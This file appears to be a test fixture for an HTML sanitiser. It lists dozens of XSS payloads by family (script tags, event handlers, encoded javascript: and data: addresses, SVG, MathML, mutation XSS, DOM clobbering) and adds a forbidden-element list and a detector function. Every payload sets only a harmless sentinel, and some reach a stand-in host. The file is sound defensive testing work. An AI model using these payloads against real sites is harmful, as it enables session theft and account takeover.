// Hostile markup of every family the sanitiser must disarm. Each vector, if it ran, would set the sentinel
// `__xss` on the page's window (or reach a host other than the content service). Shared by the unit tests
// (structure of what is left) and the browser tests (nothing runs, nothing leaves).

/** A host that no request may reach; the browser tests answer nothing for it. */
export const foreignHost = 'evil.example';
const away = `https://${foreignHost}`;
/**
 * This text goes into double-quoted attributes, unquoted attributes, script elements and
 * javascript: addresses alike, so it must stay free of quotes, spaces and angle brackets. A space,
 * for example, would end the value early in "onerror=" vectors written without quotes. Vectors
 * that load a document of their own into a frame spell the assignment with "parent" or "top"
 * instead, because "window" there would be the frame's window and the page's sentinel would stay
 * unset.
 */
const run = 'window.__xss=1';

/**
 * One piece of hostile markup with the label of its group. The label is shared by every vector of
 * the group, so it does not identify a vector by itself; the markup is needed too.
 */
export interface XssVector {
  family: string;
  /**
   * The string as the HTML parser receives it. Escapes such as "\n" and "\t" are already real
   * characters here, while references such as "&#106;" are still encoded and become letters only
   * when the markup is parsed.
   */
  markup: string;
}

/**
 * Turns one label and any number of strings into one record per string, in the order given. The
 * result is an array, which is why the table below spreads each call to stay a flat list.
 */
const vectors = (family: string, ...markups: string[]): XssVector[] => markups.map((markup) => ({ family, markup }));

/**
 * Odd nesting, missing end tags, mixed case and stray slashes are the point of many entries: they
 * depend on how an HTML parser repairs the input, so tidying the markup would change what is
 * tested. Several entries act only on a tap, a focus or a pointer move, and carry some text or a
 * height so that there is something to hit.
 */
export const xssVectors: XssVector[] = [
  ...vectors(
    'script elements',
    `<script>${run}</script>`,
    `<SCRIPT>${run}</SCRIPT>`,
    `<script src="${away}/x.js"></script>`,
    `<scr<script>ipt>${run}</scr</script>ipt>`,
    `<script/x>${run}</script>`,
    `<p>text</p><script>${run}</script><p>more</p>`,
  ),
  ...vectors(
    'event-handler attributes',
    `<img src="x" onerror="${run}">`,
    `<IMG SRC="x" ONERROR="${run}">`,
    `<img/src="x"/onerror="${run}">`,
    `<img src="x" onerror\n="${run}">`,
    `<img src="x" onerror="&#119;indow.__xss=1">`,
    `<svg onload="${run}"></svg>`,
    `<body onload="${run}">`,
    `<div onmouseover="${run}" style="height:40px">hover</div>`,
    `<p onclick="${run}">tap</p>`,
    `<input autofocus onfocus="${run}">`,
    `<details open ontoggle="${run}"><summary>s</summary></details>`,
    `<video><source onerror="${run}"></video>`,
    `<audio src="x" onerror="${run}"></audio>`,
    `<marquee onstart="${run}">m</marquee>`,
    `<select autofocus onfocus="${run}"><option>o</option></select>`,
    `<a href="#" onpointerdown="${run}" ontouchstart="${run}">tap</a>`,
  ),
  ...vectors(
    'javascript: addresses',
    `<a href="javascript:${run}">tap</a>`,
    `<a href="JaVaScRiPt:${run}">tap</a>`,
    `<a href=" javascript:${run}">tap</a>`,
    `<a href="&#106;avascript:${run}">tap</a>`,
    `<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;${run}">tap</a>`,
    `<a href="&#0000106&#0000097vascript:${run}">tap</a>`,
    `<a href="java&#x09;script:${run}">tap</a>`,
    `<a href="java&#x0A;script:${run}">tap</a>`,
    `<a href="java\tscript:${run}">tap</a>`,
    `<a href="&#14;javascript:${run}">tap</a>`,
    `<a href="javascript&colon;${run}">tap</a>`,
    `<area href="javascript:${run}">`,
    `<svg><a xlink:href="javascript:${run}"><text x="10" y="20">tap</text></a></svg>`,
    `<svg><a href="javascript:${run}"><text x="10" y="20">tap</text></a></svg>`,
    `<math><a xlink:href="javascript:${run}">tap</a></math>`,
    `<math><mi xlink:href="javascript:${run}">tap</mi></math>`,
    `<iframe src="javascript:parent.__xss=1"></iframe>`,
    `<embed src="javascript:${run}">`,
  ),
  ...vectors(
    'data: addresses',
    `<a href="data:text/html,<script>top.__xss=1</script>">tap</a>`,
    `<a href="DATA:text/html;base64,PHNjcmlwdD50b3AuX194c3M9MTwvc2NyaXB0Pg==">tap</a>`,
    `<iframe src="data:text/html,<script>top.__xss=1</script>"></iframe>`,
    `<object data="data:text/html;base64,PHNjcmlwdD50b3AuX194c3M9MTwvc2NyaXB0Pg=="></object>`,
    `<embed src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='top.__xss=1'/>">`,
    `<img src="data:image/svg+xml,<svg xmlns='http://www.w3.org/2000/svg' onload='top.__xss=1'/>">`,
  ),
  ...vectors(
    'SVG payloads',
    `<svg><script>${run}</script></svg>`,
    `<svg><animate onbegin="${run}" attributeName="x" dur="1s"></animate></svg>`,
    `<svg><a><animate attributeName="href" values="javascript:${run}"></animate><text x="10" y="20">tap</text></a></svg>`,
    `<svg><set attributeName="onmouseover" to="${run}"></set></svg>`,
    `<svg><foreignObject><img src="x" onerror="${run}"></foreignObject></svg>`,
    `<svg><image href="x" onerror="${run}"></image></svg>`,
    `<svg><use href="data:image/svg+xml,<svg id='x' xmlns='http://www.w3.org/2000/svg'><image href='1' onerror='top.__xss=1'/></svg>#x"></use></svg>`,
    `<svg><style>@import url(${away}/x.css);</style></svg>`,
  ),
  ...vectors(
    'MathML payloads',
    `<math><maction actiontype="statusline" xlink:href="javascript:${run}">tap</maction></math>`,
    `<math><mtext><table><mglyph><style><img src="x" onerror="${run}"></style></mglyph></table></mtext></math>`,
    `<math><mtext><img src="x" onerror="${run}"></mtext></math>`,
  ),
  ...vectors(
    'frames and srcdoc',
    `<iframe srcdoc="<script>parent.__xss=1</script>"></iframe>`,
    `<iframe srcdoc="&lt;img src=x onerror=parent.__xss=1&gt;"></iframe>`,
    `<iframe src="${away}/"></iframe>`,
    `<object data="${away}/x.swf"></object>`,
  ),
  ...vectors(
    'meta refresh',
    `<meta http-equiv="refresh" content="0;url=javascript:${run}">`,
    `<meta http-equiv="refresh" content="0;url=data:text/html,<script>top.__xss=1</script>">`,
    `<meta http-equiv="refresh" content="0;url=${away}/">`,
  ),
  ...vectors(
    'base and form tricks',
    `<base href="${away}/">`,
    `<base href="javascript:${run}//">`,
    `<form action="${away}/"><input name="q" value="v"><button>go</button></form>`,
    `<form action="javascript:${run}"><button>go</button></form>`,
    `<button formaction="javascript:${run}">go</button>`,
    `<form><button formaction="${away}/">go</button></form>`,
    `<input type="image" src="x" onerror="${run}">`,
    `<isindex action="javascript:${run}" type="image">`,
  ),
  ...vectors(
    'requests to other hosts',
    `<img src="${away}/pixel.png">`,
    `<img srcset="${away}/pixel.png 1x">`,
    `<div style="background-image:url(${away}/bg.png);height:20px">bg</div>`,
    `<link rel="stylesheet" href="${away}/x.css">`,
    `<style>@import url(${away}/x.css);</style>`,
    `<video poster="${away}/p.png"></video>`,
    `<audio src="${away}/a.mp3" autoplay></audio>`,
  ),
  ...vectors(
    'mutation XSS',
    `<noscript><p title="</noscript><img src=x onerror=${run}>"></noscript>`,
    `<svg></p><style><a id="</style><img src=1 onerror=${run}>">`,
    `<math><mtext><table><mglyph><style><!--</style><img title="--&gt;&lt;/mglyph&gt;&lt;img&Tab;src=1&Tab;onerror=${run}&gt;">`,
    `<form><math><mtext></form><form><mglyph><style></math><img src onerror=${run}>`,
    `<listing>&lt;img src=x onerror=${run}&gt;</listing>`,
    `<textarea>&lt;/textarea&gt;&lt;img src=x onerror=${run}&gt;</textarea>`,
    `<title><img src=x onerror=${run}></title>`,
    `<xmp><img src=x onerror=${run}></xmp>`,
    `<template><img src=x onerror=${run}></template>`,
    `<select><style></select><img src=x onerror=${run}>`,
    `<!--><img src=x onerror=${run}>-->`,
    `<svg><![CDATA[><img src=x onerror=${run}>]]></svg>`,
    `<a href="&lt;img src=x onerror=${run}&gt;">x</a>`,
    `<div id="a" style="x:&quot;&gt;&lt;img src=x onerror=${run}&gt;">y</div>`,
  ),
  ...vectors(
    'DOM clobbering',
    `<img name="getElementById"><form name="querySelector"></form>`,
    `<img name="cookie"><img name="body">`,
    `<form id="x"><input name="attributes"><input name="parentNode"></form>`,
    `<a id="defaultView"></a><a id="defaultView" name="__xss" href="javascript:${run}">tap</a>`,
  ),
];

/** Element names that must never be left in formatted content. */
export const forbiddenElements = [
  'script',
  'iframe',
  'frame',
  'frameset',
  'object',
  'embed',
  'applet',
  'base',
  'link',
  'meta',
  'form',
  'style',
  'animate',
  'set',
  'foreignobject',
];

/** Attributes that hold an address. */
const addressAttributes = ['href', 'xlink:href', 'src', 'srcset', 'action', 'formaction', 'data', 'poster', 'background', 'values', 'to'];

/**
 * What is dangerous in sanitised markup: a forbidden element, a handler, a script address, a data address
 * that a document could come from (a picture's is inert), a frame document. Addresses of other hosts are
 * not the sanitiser's to drop: the content security policy keeps requests to them from leaving.
 */
export function dangersIn(root: ParentNode): string[] {
  // Findings are collected rather than stopping at the first, so a failed test can show them all.
  // Only descendants of the root are looked at, never the root itself: pass the container that
  // holds the sanitised content.
  const found: string[] = [];
  for (const node of Array.from(root.querySelectorAll('*'))) {
    // SVG names keep their capitals in the DOM, so "foreignObject" must be lowered to match the
    // "foreignobject" entry of the list.
    const name = node.localName.toLowerCase();
    // A forbidden element still has its attributes checked, so an iframe with srcdoc gives two
    // findings, "<iframe>" and "iframe[srcdoc]".
    if (forbiddenElements.includes(name)) found.push(`<${name}>`);
    // The parser has already decoded character references in the value, so "&#106;avascript:"
    // arrives here as "javascript:" and needs no decoding.
    for (const { name: attribute, value } of Array.from(node.attributes)) {
      const lower = attribute.toLowerCase();
      // Control characters and white space are skipped by browsers inside a scheme.
      const address = value.replace(/[\u0000-\u0020]/g, '').toLowerCase();
      // The first matching branch wins, so one attribute adds at most one finding. A handler
      // counts by its name alone, whatever its value. For the address branches, "java", a tab and
      // "script:window.__xss=1" has been reduced to "javascript:window.__xss=1" and matches, while
      // the finding quotes the value as it stood.
      if (lower.startsWith('on')) found.push(`${name}[${attribute}]`);
      else if (lower === 'srcdoc') found.push(`${name}[srcdoc]`);
      else if (addressAttributes.includes(lower) && /^(javascript|vbscript):/.test(address)) found.push(`${name}[${attribute}=${value}]`);
      else if (addressAttributes.includes(lower) && address.startsWith('data:') && !(name === 'img' && address.startsWith('data:image/'))) {
        // The exception needs both an img element and an image type: "data:image/svg+xml" passes
        // on img but is reported on embed, and "data:text/html" is reported on either. The finding
        // leaves out the data itself, which can be long.
        found.push(`${name}[${attribute}=data:…]`);
      }
    }
  }
  // Empty when nothing dangerous was found. Otherwise the findings follow document order, with an
  // element's own entry before those of its attributes, and repeats are kept.
  return found;
}
